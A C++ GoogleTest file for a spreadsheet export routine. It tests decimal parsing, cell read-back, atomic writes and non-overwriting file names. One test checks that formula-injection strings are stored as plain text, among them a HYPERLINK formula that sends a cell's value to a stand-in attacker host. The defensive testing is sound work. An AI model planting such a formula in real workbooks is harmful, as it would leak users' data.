#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "BrowserTestSupport.h"
#include "browser/Workbook.h"
#include "common/DecimalSeparator.h"
#include "common/Errors.h"

using namespace gvx;
namespace fs = std::filesystem;

namespace {

// Every cell of the first sheet as [value, type, number format], row by row,
// read back by openpyxl (null for an empty cell).
nlohmann::json Relit(const std::string& classeur, const fs::path& scratch) {
  const std::string script =
      "import json, sys, openpyxl\n"
      "ws = openpyxl.load_workbook(sys.argv[1]).active\n"
      "rows = [[None if c.value is None else [c.value, c.data_type, c.number_format] for c in r]\n"
      "        for r in ws.iter_rows(min_row=1, max_row=ws.max_row, max_col=ws.max_column)]\n"
      "print(json.dumps({'dims': ws.dimensions, 'rows': rows}))\n";
  const auto r = gvxtest::RunProgram(std::string(test::kPython) + " -c " + gvxtest::ShellQuote(script),
                                     {classeur}, scratch);
  EXPECT_EQ(r.status, 0) << r.err;
  return nlohmann::json::parse(r.out);
}

std::vector<TableRow> TableExemple() {
  std::vector<TableRow> t = {ColumnTitles()};
  t.push_back({"T12.gvx", "5", "12", "25/7/2018", "14 h 32 min", "120 dB", "20", "13", "4.0", "13", "-1.5", "0",
               "0.0", "8"});
  t.push_back({"a,b \"c\"\nd.gvx", "120", "0", "/20", " h  min", "71 kPa", "71000", "0", "250.0", "9", "1.235E+04",
               "007", "-0", "12."});
  t.push_back(NameOnlyRow("bad\xff.gvx"));
  return t;
}

}  // namespace

TEST(Workbook, PlainNumbers) {
  struct Cas {
    const char* texte;
    char sep;
    bool nombre;
    double valeur;
    int decimales;
  };
  const Cas cas[] = {{"13", '.', true, 13, 0},       {"4.0", '.', true, 4, 1},      {"-1.5", '.', true, -1.5, 1},
                     {"0", '.', true, 0, 0},         {"0.0", '.', true, 0, 1},      {"4,0", ',', true, 4, 1},
                     {"4.0", ',', false, 0, 0},      {"4,0", '.', false, 0, 0},     {"120 dB", '.', false, 0, 0},
                     {"71 kPa", '.', false, 0, 0},   {"1.235E+04", '.', false, 0, 0}, {"007", '.', false, 0, 0},
                     {"-0", '.', false, 0, 0},       {"12.", '.', false, 0, 0},     {".5", '.', false, 0, 0},
                     {"", '.', false, 0, 0},         {"-", '.', false, 0, 0},       {"+5", '.', false, 0, 0},
                     {"1234567890123456", '.', false, 0, 0}, {"25/7/2018", '.', false, 0, 0}};
  for (const auto& c : cas) {
    double v = -99;
    int d = -99;
    EXPECT_EQ(NombreSimple(c.texte, c.sep, v, d), c.nombre) << c.texte;
    if (c.nombre) {
      EXPECT_EQ(v, c.valeur) << c.texte;
      EXPECT_EQ(d, c.decimales) << c.texte;
    }
  }
}

// The table read back cell by cell: row r to sheet row r + 1, column c to
// column c + 1; plain numbers as numbers shown with the same decimals, every
// other cell as its text.
TEST(Workbook, ReadBackCellByCell) {
  if (!test::PythonAvec("openpyxl")) GTEST_SKIP() << "python3-openpyxl is not installed";
  SetDecimalSeparator('.');
  test::TempFolder d;
  const std::string chemin = (d.path() / "table.xlsx").string();
  const auto table = TableExemple();
  CopyStringGridVersExcel(table, chemin);
  const auto lu = Relit(chemin, d.path());
  EXPECT_EQ(lu["dims"], "A1:N4");
  const auto& rows = lu["rows"];
  ASSERT_EQ(rows.size(), 4u);
  for (size_t c = 0; c < 14; ++c) {
    EXPECT_EQ(rows[0][c][0], table[0][c]);
    EXPECT_EQ(rows[0][c][1], "s");
  }
  auto texte = [&](size_t r, size_t c, const std::string& v) {
    EXPECT_EQ(rows[r][c][0], v) << r << "," << c;
    EXPECT_EQ(rows[r][c][1], "s") << r << "," << c;
  };
  auto nombre = [&](size_t r, size_t c, double v, const std::string& format) {
    EXPECT_EQ(rows[r][c][1], "n") << r << "," << c;
    EXPECT_EQ(rows[r][c][0].get<double>(), v) << r << "," << c;
    EXPECT_EQ(rows[r][c][2], format) << r << "," << c;
  };
  texte(1, 0, "T12.gvx");
  nombre(1, 1, 5, "0");
  texte(1, 3, "25/7/2018");
  texte(1, 4, "14 h 32 min");
  texte(1, 5, "120 dB");
  nombre(1, 8, 4, "0.0");
  nombre(1, 10, -1.5, "0.0");
  nombre(1, 11, 0, "0");
  nombre(1, 12, 0, "0.0");
  texte(2, 0, "a,b \"c\"\nd.gvx");
  texte(2, 4, " h  min");
  texte(2, 5, "71 kPa");
  nombre(2, 6, 71000, "0");
  texte(2, 10, "1.235E+04");
  texte(2, 11, "007");
  texte(2, 12, "-0");
  texte(2, 13, "12.");
  texte(3, 0, "bad\xEF\xBF\xBD.gvx");  // not UTF-8: the stray byte is replaced
  for (size_t c = 1; c < 14; ++c) EXPECT_TRUE(rows[3][c].is_null()) << c;
}

// A text a spreadsheet would take for a formula is stored as that text,
// never as a formula.
TEST(Workbook, FormulasAreStoredAsTexts) {
  if (!test::PythonAvec("openpyxl")) GTEST_SKIP() << "python3-openpyxl is not installed";
  SetDecimalSeparator('.');
  test::TempFolder d;
  const std::string chemin = (d.path() / "table.xlsx").string();
  const std::vector<std::string> textes = {"=1+1", "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "@SUM(A1)",
                                           "+A1", "-A1", "\tx"};
  std::vector<TableRow> t = {ColumnTitles(), NameOnlyRow("=1+1.gvx")};
  for (size_t c = 0; c < textes.size(); ++c) t[1][c + 1] = textes[c];
  CopyStringGridVersExcel(t, chemin);
  const auto rows = Relit(chemin, d.path())["rows"];
  EXPECT_EQ(rows[1][0][0], "=1+1.gvx");
  EXPECT_EQ(rows[1][0][1], "s");
  for (size_t c = 0; c < textes.size(); ++c) {
    EXPECT_EQ(rows[1][c + 1][0], textes[c]);
    EXPECT_EQ(rows[1][c + 1][1], "s") << textes[c];
  }
}

// With a decimal comma the same cells are numbers; point-decimal texts are not.
TEST(Workbook, DecimalComma) {
  if (!test::PythonAvec("openpyxl")) GTEST_SKIP() << "python3-openpyxl is not installed";
  SetDecimalSeparator(',');
  test::TempFolder d;
  const std::string chemin = (d.path() / "table.xlsx").string();
  std::vector<TableRow> t = {ColumnTitles(), NameOnlyRow("r.gvx")};
  t[1][8] = "4,0";
  t[1][9] = "4.0";
  CopyStringGridVersExcel(t, chemin);
  SetDecimalSeparator('.');
  const auto rows = Relit(chemin, d.path())["rows"];
  EXPECT_EQ(rows[1][8][0].get<double>(), 4.0);
  EXPECT_EQ(rows[1][8][2], "0.0");
  EXPECT_EQ(rows[1][9][0], "4.0");
}

// A failed write leaves nothing behind and an existing workbook is replaced
// whole.
TEST(Workbook, FilesWrittenWhole) {
  test::TempFolder d;
  EXPECT_THROW(CopyStringGridVersExcel({ColumnTitles()}, (d.path() / "no" / "t.xlsx").string()), FileError);
  const std::string chemin = d.Write("t.xlsx", "earlier");
  CopyStringGridVersExcel({ColumnTitles()}, chemin);
  EXPECT_GT(fs::file_size(chemin), 1000u);
  size_t fichiers = 0;
  for ([[maybe_unused]] const auto& e : fs::directory_iterator(d.path())) ++fichiers;
  EXPECT_EQ(fichiers, 1u);
}

// Exports are kept side by side: named after the folder and the date, never
// over an earlier one, whatever the folder's name holds.
TEST(Workbook, NamesThatNeverReplaceAnEarlierExport) {
  test::TempFolder d;
  const std::string dossier = d.path().string();
  struct Cas {
    const char* nom;
    const char* fichier;
  };
  const Cas cas[] = {
      {"north quarry", "north quarry-2026-12-14.xlsx"},
      {"north quarry", "north quarry-2026-12-14-2.xlsx"},
      {"north quarry", "north quarry-2026-12-14-3.xlsx"},
      {"", "records-2026-12-14.xlsx"},  // the root of a drive has no name
      {".hidden", "hidden-2026-12-14.xlsx"},
      {"..", "records-2026-12-14-2.xlsx"},
      {"t\xc3\xa9l\xc3\xa9", "t\xc3\xa9l\xc3\xa9-2026-12-14.xlsx"},
  };
  for (const Cas& c : cas) {
    const std::string chemin = NewWorkbookPath(dossier, c.nom, "2026-12-14");
    EXPECT_EQ(chemin, (d.path() / c.fichier).string()) << c.nom;
    EXPECT_TRUE(fs::exists(chemin)) << c.nom;  // taken at once
  }
  // An earlier export keeps its content.
  const std::string avant = d.Write("site-2026-12-15.xlsx", "earlier");
  EXPECT_EQ(NewWorkbookPath(dossier, "site", "2026-12-15"), (d.path() / "site-2026-12-15-2.xlsx").string());
  EXPECT_EQ(fs::file_size(avant), 7u);

  // A long name is cut between characters, within a file name's length.
  const std::string long_ = NewWorkbookPath(dossier, std::string(199, 'a') + "\xc3\xa9\xc3\xa9", "2026-12-14");
  EXPECT_EQ(fs::path(long_).filename().string(), std::string(199, 'a') + "-2026-12-14.xlsx");
  const std::string entier = NewWorkbookPath(dossier, std::string(198, 'a') + "\xc3\xa9\xc3\xa9", "2026-12-14");
  EXPECT_EQ(fs::path(entier).filename().string(), std::string(198, 'a') + "\xc3\xa9-2026-12-14.xlsx");

  EXPECT_THROW(NewWorkbookPath((d.path() / "missing").string(), "site", "2026-12-14"), FileError);
}
